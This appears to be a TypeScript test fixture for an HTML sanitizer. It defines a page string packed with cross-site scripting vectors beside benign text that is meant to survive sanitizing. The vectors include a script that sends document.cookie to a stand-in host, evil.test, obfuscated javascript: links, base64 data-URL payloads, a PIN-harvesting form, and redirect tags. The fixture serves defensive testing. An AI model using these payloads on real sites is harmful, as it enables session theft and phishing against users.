/** Everything a hostile back end page could try, beside the text it should keep. */
export const HOSTILE_PAGE = `
<h2 onclick="steal()" style="background:url(https://evil.test/track.png)">Privacy policy</h2>
<p>We keep <strong>your data</strong> safe.<script>fetch('https://evil.test/?c='+document.cookie)</script></p>
<SCRIPT src="https://evil.test/x.js"></SCRIPT>
<img src="https://cdn.talvessa.test/map.png" onerror="steal()" alt="Map" width="300">
<img src="data:image/png;base64,iVBORw0KGgo=">
<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">
<img src="javascript:steal()">
<a href="javascript:steal()">one</a>
<a href=" JaVaScRiPt&#x3A;steal()">two</a>
<a href="java&#x09;script:steal()">three</a>
<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">four</a>
<a href="vbscript:msgbox(1)">five</a>
<a href="https://www.talvessa.test/help" target="_blank" onmouseover="steal()">Help</a>
<a href="tel:+21323000000">Call</a> <a href="mailto:contact@talvessa.test">Mail</a>
<iframe src="https://evil.test/frame"></iframe>
<iframe srcdoc="<script>steal()</script>"/>after iframe
</iframe>
<style>body{background:url(https://evil.test/bg.png)}</style>
<link rel="stylesheet" href="https://evil.test/a.css">
<object data="https://evil.test/a.swf"></object><embed src="https://evil.test/b.swf">
<svg onload="steal()"><script>steal()</script><a xlink:href="javascript:steal()">svg link</a></svg>
<math><mtext><img src="x" onerror="steal()"></mtext></math>
<form action="https://evil.test"><input name="pin"><button>Send</button></form>
<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test">
<video src="https://evil.test/v.mp4" poster="https://evil.test/p.png"></video>
<!-- <script>steal()</script> --><![CDATA[<script>steal()</script>]]>
<section><p>Kept text &amp; &lt;escaped&gt; marks</p></section>
<p>The end.</p>`;
